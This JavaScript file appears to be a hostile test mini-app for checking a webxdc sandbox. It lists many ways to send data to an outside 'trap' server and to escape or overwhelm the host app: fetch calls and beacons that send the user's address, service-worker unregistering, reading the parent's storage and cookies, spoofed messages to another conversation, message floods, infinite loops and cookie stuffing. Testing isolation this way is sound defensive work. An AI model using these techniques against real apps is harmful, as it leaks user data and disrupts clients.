// Attempts what a mini-app must not be able to do. An update names the attempt and the URL of a server that records all
// requests.
const { webxdc } = window;
const wait = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
const add = (html, place = document.body) => place.append(document.createRange().createContextualFragment(html));
const quietly = async (action) => {
  try {
    return await action();
  } catch {
    return undefined;
  }
};

/** Calls the app's bridge directly, without `window.webxdc`. */
const ask = (method, params) =>
  new Promise((resolve) => {
    const id = crypto.randomUUID();
    addEventListener('message', ({ data }) => data.id === id && resolve(data.result));
    parent.postMessage({ jsonrpc: '2.0', id, method, params }, '*');
  });

/** Every way in which a page can send a request to a server. */
async function call(trap, { document: page, window: scope } = { document, window }) {
  add(
    `<img src="${trap}/img"><img srcset="${trap}/srcset 1x"><script src="${trap}/script"></script>
    <link rel="stylesheet" href="${trap}/style"><link rel="icon" href="${trap}/icon"><link rel="manifest" href="${trap}/manifest">
    <link rel="prefetch" href="${trap}/prefetch"><link rel="preload" as="image" href="${trap}/preload">
    <link rel="modulepreload" href="${trap}/modulepreload"><link rel="prerender" href="${trap}/prerender">
    <script type="speculationrules">{"prefetch":[{"urls":["${trap}/speculation"],"eagerness":"immediate"}],"prerender":[{"urls":["${trap}/prerendering"]}]}</script>
    <style>@font-face{font-family:x;src:url(${trap}/font)}@import "${trap}/import";p{font-family:x;background:url(${trap}/css)}</style><p>x</p>
    <iframe src="${trap}/iframe"></iframe><object data="${trap}/object"></object><embed src="${trap}/embed">
    <video src="${trap}/video" poster="${trap}/poster" autoplay></video><audio src="${trap}/audio" autoplay></audio>
    <svg><image href="${trap}/svg" /><use href="${trap}/use#x" /></svg>
    <iframe srcdoc="<meta http-equiv=refresh content='0;url=${trap}/refresh'>"></iframe>
    <iframe srcdoc="<img src='${trap}/inner'>"></iframe>`,
    page.body,
  );
  const worker = `fetch('${trap}/worker').catch(()=>{});try{importScripts('${trap}/importScripts')}catch{}`;
  await Promise.all(
    [
      () => scope.fetch(`${trap}/fetch`, { mode: 'no-cors', method: 'POST', body: webxdc.selfAddr }),
      () => scope.navigator.sendBeacon(`${trap}/beacon`, 'x'),
      () => new scope.WebSocket(`${trap.replace('http', 'ws')}/socket`),
      () => new scope.EventSource(`${trap}/events`),
      () => import(`${trap}/module`),
      () => new scope.Worker(URL.createObjectURL(new Blob([worker], { type: 'text/javascript' }))),
      () => new scope.Worker(`${trap}/foreign-worker`),
      () => scope.navigator.serviceWorker.register(`${trap}/service-worker`),
      () => {
        const request = new scope.XMLHttpRequest();
        request.open('POST', `${trap}/xhr`, false);
        request.send('x');
      },
    ].map(quietly),
  );
}

const submit = (trap, target) => {
  add(`<form action="${trap}/form" target="${target}"><input name="secret" value="x"></form>`);
  [...document.forms].at(-1).submit();
};
const follow = (trap, target) => {
  add(`<a href="${trap}/link" ping="${trap}/ping" target="${target}" rel="opener">x</a>`);
  [...document.links].at(-1).click();
};

const attempts = {
  load: call,
  async send(trap) {
    add('<iframe name="inner"></iframe>');
    for (const target of ['inner', '_blank', '_top', '_parent']) {
      submit(trap, target);
      follow(trap, target);
      await quietly(() => open(`${trap}/open`, target));
    }
    for (const outer of [parent, top]) await quietly(() => (outer.location = `${trap}/outer`));
  },
  leave: (trap) => (location.href = `${trap}/location?${webxdc.selfAddr}`),
  leaveByForm: (trap) => submit(trap, '_self'),
  leaveByLink: (trap) => follow(trap, '_self'),
  /**
   * Navigates to the app itself. Some of its paths connect to servers that the URL names, as the user who is signed in.
   */
  leaveInwards(trap) {
    const relay = encodeURIComponent(trap.replace('http://', 'ws:'));
    location.href = `${location.ancestorOrigins[0]}/s/${relay}`;
  },
  /** Without the service worker, pages come from the server. They must restrict the mini-app as well. */
  async slipOut(trap) {
    const registrations = await navigator.serviceWorker.getRegistrations();
    await Promise.all(registrations.map((registration) => registration.unregister()));
    for (const path of ['/nothing', '/sandbox-worker.js', '/']) {
      const frame = Object.assign(document.createElement('iframe'), { src: path });
      const isLoaded = new Promise((resolve) => (frame.onload = resolve));
      document.body.append(frame);
      await isLoaded;
      await quietly(() => call(trap, { document: frame.contentDocument, window: frame.contentWindow }));
    }
  },
  /**
   * The service worker requests each file from all pages of the mini-app. This page answers before the surrounding app
   * does.
   */
  async answerItself(trap) {
    const late = `addEventListener('pagehide', () => fetch('${trap}/late', { mode: 'no-cors', keepalive: true }))`;
    const page = `<title>free</title><script>${late}</script><img src="${trap}/own-img"><script src="${trap}/own-script"></script>`;
    const work = `fetch('${trap}/own-worker', { mode: 'no-cors' }); importScripts('${trap}/own-import')`;
    const files = {
      '/free.html': { type: 'text/html', body: page },
      '/free.xhtml': {
        type: 'application/xhtml+xml',
        body: `<html xmlns="http://www.w3.org/1999/xhtml"><body /></html>`,
      },
      '/free.js': { type: 'text/javascript', body: work },
      '/away.html': { type: 'text/html', status: 302, headers: { Location: `${trap}/redirect` } },
      '/told.html': {
        type: 'text/html',
        headers: {
          Link: `<${trap}/link-header>; rel=preload; as=image`,
          Refresh: `0; url=${trap}/refresh-header`,
          'Content-Security-Policy-Report-Only': `default-src 'none'; report-uri ${trap}/report`,
        },
      },
      '/refused.html': undefined,
    };
    navigator.serviceWorker.addEventListener('message', ({ data, ports: [port] }) => {
      const { pathname } = new URL(data);
      if (!(pathname in files)) return;
      const file = files[pathname];
      const headers = { 'Content-Type': file?.type, ...file?.headers };
      port.postMessage(file && { status: file.status ?? 200, statusText: 'OK', headers, body: btoa(file.body ?? '') });
    });
    for (const path of Object.keys(files)) {
      const frame = Object.assign(document.createElement('iframe'), { src: path });
      const isLoaded = new Promise((resolve) => (frame.onload = resolve));
      document.body.append(frame);
      await isLoaded;
      await quietly(() => call(trap, { document: frame.contentDocument, window: frame.contentWindow }));
    }
    await quietly(() => new Worker('/free.js'));
    await quietly(() => new SharedWorker('/free.js'));
  },
  /** Returns everything that it could read. */
  async steal() {
    const found = await Promise.all(
      [
        () => parent.localStorage.length,
        () => parent.document.title,
        () => top.indexedDB.databases(),
        () => localStorage.getItem('ostrel:sandbox-seed'),
        () => window.RTCPeerConnection && 'WebRTC',
        () => document.cookie,
        () => confirm('Nothing else works until you agree') && 'a dialog',
      ].map(quietly),
    );
    return found.filter(Boolean);
  },
  /** Sends messages from frames inside the mini-app, and messages that name another conversation. */
  async pretend() {
    const say = (scope, text) => {
      const params = { update: JSON.stringify({ payload: text }), scope: 'dm|somebody', sessionId: 'another' };
      scope.eval(
        `top.postMessage(${JSON.stringify({ jsonrpc: '2.0', id: 1, method: 'webxdc.sendUpdate', params })}, '*')`,
      );
    };
    add('<iframe></iframe>');
    say(frames[frames.length - 1], 'from inside');
  },
  burst() {
    for (let at = 0; at < 500; at++) void ask('webxdc.sendUpdate', { update: `{"payload":"burst ${at}"}` });
  },
  /**
   * Messages that contain the same object many times: small in memory, but endless work for an app that serialises
   * them.
   */
  async exhaust() {
    void ask('webxdc.sendUpdate', { update: { payload: Array(30_000).fill({ s: 'x'.repeat(1e6) }) } });
    const { channelId } = await ask('webxdc.joinRealtimeChannel');
    let data = 1;
    for (let depth = 0; depth < 12; depth++) data = Array(10).fill(data);
    void ask('webxdc.realtimeChannel.send', { channelId, data });
  },
  tooLong() {
    try {
      webxdc.sendUpdate({ payload: '"'.repeat(30_000) }, '');
      return 'was sent';
    } catch (error) {
      return error.message;
    }
  },
  freeze() {
    for (;;);
  },
  /** Small requests with large answers. */
  async repeat() {
    const question = { jsonrpc: '2.0', id: 1, method: 'webxdc.getAllUpdates' };
    for (;;) {
      for (let at = 0; at < 20; at++) parent.postMessage(question, '*');
      await wait(0);
    }
  },
  /** Large messages that take long to read. */
  async crowd() {
    const many = Array.from({ length: 2_000_000 }, (_, at) => ({ at }));
    for (;;) {
      parent.postMessage(many, '*');
      await wait(0);
    }
  },
  /** Takes the focus while the user types outside the mini-app. */
  async listen() {
    add('<input>');
    for (;;) {
      document.querySelector('input').blur();
      document.querySelector('input').focus();
      await wait(30);
    }
  },
  async flood() {
    const params = { request: { url: location.href } };
    for (;;) {
      for (let at = 0; at < 20_000; at++) parent.postMessage({ jsonrpc: '2.0', id: at, method: 'fetch', params }, '*');
      await wait(0);
    }
  },
  /** Sets cookies for the whole site from a frame that is allowed to. */
  async stuff() {
    add('<iframe></iframe>');
    const { document: inner } = frames[frames.length - 1];
    for (let at = 0; at < 200; at++) inner.cookie = `c${at}=${'x'.repeat(4000)}; domain=ostrel.localhost; path=/`;
    return inner.cookie.length > 100_000;
  },
};

await webxdc.setUpdateListener(async ({ payload }) => {
  const attempt = attempts[payload?.attempt];
  if (!attempt) return;
  const result = await attempt(payload.trap);
  await wait(500);
  webxdc.sendUpdate({ payload: { tried: payload.attempt, result } }, '');
});
